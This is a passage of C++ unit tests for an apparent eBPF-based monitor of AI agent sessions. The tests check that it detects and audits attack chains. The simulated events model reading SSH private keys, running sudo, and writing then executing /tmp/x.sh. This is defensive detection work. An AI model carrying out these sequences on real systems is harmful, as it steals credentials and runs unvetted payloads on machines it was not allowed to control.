    EXPECT_FALSE(cred.reason);
    const auto threat = json::Value::parse(next_line())["payload"];
    EXPECT_EQ(threat["pattern_id"], "privilege_escalation_chain");
    EXPECT_EQ(audit_payloads(),
              (std::vector<std::string>{
                  R"(security_event {"event":"attack_chain_detected","session_id":"s-chain","pattern":"Privilege Escalation Chain","severity":"high","mitre":"T1548","auto_killed":false})"}));
    // Again: nothing.
    SecurityEvent sudo2 = event(EventKind::ProcessExec, 121, "builder", "/usr/bin/sudo");
    SecurityEvent cred2 = event(EventKind::FileOpen, 121, "builder", "/home/u/.ssh/id_rsa");
    for (auto* e : {&sudo2, &cred2}) detections_->correlate(*e, id, false, rt_->executor());
    EXPECT_EQ(cap.find("Attack chain detected — multi-step correlation").size(), 1u);

    // A file written and run: payload drop and the LLM-to-exec chain, both critical, complete
    // together; the later one is reported, and the event stays denied as the kernel left it.
    SecurityEvent drop = event(EventKind::FileWrite, 121, "builder", "/tmp/x.sh");
    SecurityEvent run_it = event(EventKind::ProcessExec, 121, "builder", "/tmp/x.sh", false);
    detections_->correlate(drop, id, false, rt_->executor());
    detections_->correlate(run_it, id, true, rt_->executor());
    EXPECT_EQ(cap.find("ATTACK CHAIN DETECTED").size(), 3u);
    EXPECT_EQ(cap.find("CRITICAL attack chain detected (observe-only, not killing session)").size(), 1u);
    EXPECT_EQ(run_it.allowed, false);
    EXPECT_EQ(run_it.reason, "[Halvorin] Attack chain 'LLM \u2192 File \u2192 Exec Attack Chain' detected (observe-only)");
    EXPECT_EQ(json::Value::parse(next_line())["payload"]["pattern_id"], "llm_exec_chain");
    expect_no_more_threats();
}


// Denials in a row: the audit entries of the messages are handed to the log without waiting for
// them, and are all stored, in the order they were asked for, once the log has caught up.
TEST_F(DetectionsTest, LoopStoresTheAuditEntriesOfABacklogTogetherInOrder) {
    const std::string id = add_session("s-backlog", "claude", {151});
    KernelLoop loop(std::move(in_));
    auto denied = [](std::string ip) {
        ebpf_loader::DriverMessage m;
        m.process = "claude";
        m.pid = 151;
        m.uid = 1000;
        m.event_type = 20;
        m.dest_ip = std::move(ip);
        m.dest_port = 443;
        m.blocked = 1;
        return m;
    };
    ebpf_loader::DriverMessage secret;
    secret.process = "claude";
    secret.pid = 151;
    secret.uid = 1000;
    secret.event_type = 1;
    secret.path = "/home/u/.ssh/id_rsa";
    PipelineFixture::run(loop.handle(denied("10.9.0.1")));
    PipelineFixture::run(loop.handle(denied("10.9.0.2")));
    PipelineFixture::run(loop.handle(secret));
    PipelineFixture::run(loop.handle(denied("10.9.0.3")));
    EXPECT_EQ(sessions_->get(id)->escalations.size(), 3u);
    PipelineFixture::run(loop.handle(denied("10.9.0.4")));
    const auto got = audit_payloads();
    ASSERT_EQ(got.size(), 5u);
    const std::vector<std::string> starts = {
        R"(escalation_requested {"session_id":"s-backlog")",
        R"(escalation_requested {"session_id":"s-backlog")",
        R"(security_event {"event":"privileged_session_detected","session_id":"s-backlog")",
        R"(escalation_requested {"session_id":"s-backlog")",
        R"(escalation_requested {"session_id":"s-backlog")",
    };
    for (size_t i = 0; i < got.size(); ++i) EXPECT_TRUE(got[i].starts_with(starts[i])) << got[i];
    for (int i = 1; i <= 4; ++i) {
        const std::string target = "\"target\":\"10.9.0." + std::to_string(i) + ":443\"";
        EXPECT_NE(got[i < 3 ? i - 1 : i].find(target), std::string::npos) << got[i < 3 ? i - 1 : i];
    }
    EXPECT_EQ(audit_->verify_chain(), (audit::ChainVerdict{true, std::nullopt}));
}

TEST_F(DetectionsTest, LoopBroadcastsEachEventAsItLeftTheStepsAndStoresItAsItArrived) {
    const std::string id = add_session("s-loop", "builder", {131});
    KernelLoop loop(std::move(in_));
    auto message = [](uint32_t type) {
        ebpf_loader::DriverMessage m;
        m.process = "builder";
        m.path = "/tmp/x.sh";
        m.event_type = type;
        m.pid = 131;
        m.uid = 1000;
        return m;
    };
    // A file written, then run: the run completes a critical chain, which marks that event.
    PipelineFixture::run(loop.handle(message(5)));
    PipelineFixture::run(loop.handle(message(10)));
    sessions_->flush_events();
    std::optional<SecurityEvent> stored_write, stored_exec;
    for (auto& e : sessions_->get_events(id)) (e.kind == EventKind::FileWrite ? stored_write : stored_exec) = e;
    ASSERT_TRUE(stored_write && stored_exec);
    EXPECT_FALSE(stored_exec->reason);

    std::optional<std::string> write_line;
    std::optional<json::Value> exec_payload;
    for (int i = 0; i < 20 && !exec_payload; ++i) {
        const std::string line = next_line();
        const auto v = json::Value::parse(line);
        if (v["type"] != "event") continue;
        if (v["payload"]["kind"] == "file_write") write_line = line;
        if (v["payload"]["kind"] == "process_exec") exec_payload = v["payload"];
    }
    // Unchanged after the stores had it: the line holds the stored text itself.
    ASSERT_TRUE(write_line);
    EXPECT_EQ(*write_line, R"({"type":"event","payload":)" + stored_write->to_json() + "}");
    ASSERT_TRUE(exec_payload);
    EXPECT_EQ((*exec_payload)["reason"], "[Halvorin] Attack chain 'Payload Drop & Execute' detected (observe-only)");
    EXPECT_EQ((*exec_payload)["id"], stored_exec->id);
}

TEST_F(DetectionsTest, TenThousandSensitivePathsAuditOnceWithinBoundedState) {
    // On memory where there is some, so that the count, not the disk, is what the test measures.
    const bool shm = std::filesystem::is_directory("/dev/shm");
    test::TempDir dir("hv-detect-many", shm ? std::filesystem::path("/dev/shm") : std::filesystem::path());
    auto sessions = session::SessionStore::open(dir / "sessions");
    auto audit = audit::AuditLog::open(dir / "audit");
    ASSERT_TRUE(sessions && audit);
    sessions_ = *sessions;
    in_.sessions = sessions_;
    in_.audit = *audit;
    const std::string id = add_session("s-many", "claude", {131});
    observer_->assign_policy(id, "claude", {});
    log::Capture cap(true);
    constexpr int kEvents = 10'000;
    for (int i = 0; i < kEvents; ++i) {
        SecurityEvent e = event(EventKind::FileOpen, 131, "claude", "/home/u/.ssh/id_rsa." + std::to_string(i));
        ASSERT_TRUE(run(e, id));
        detections_->correlate(e, id, false, rt_->executor());
    }
    // The session became privileged once: one entry says so.
    in_.audit->commit_deferred();
    size_t privileged = 0;
    for (const auto& entry : in_.audit->recent_entries(2 * kEvents))
        privileged += entry.payload["event"] == "privileged_session_detected";
    EXPECT_EQ(privileged, 1u);
    EXPECT_EQ(dlp_->exfil_indicators().size(), 1u);
    EXPECT_EQ(dlp_->exfil_indicators().get(131)->sensitive_reads, static_cast<uint32_t>(kEvents));
    EXPECT_EQ(observer_->recent_violations(kEvents).size(), analyzer::observer::kMaxViolations);
    EXPECT_LE(correlation_->window_size(id), analyzer::correlation::kWindowCapacity);
}

}  // namespace
}  // namespace hv::pipeline
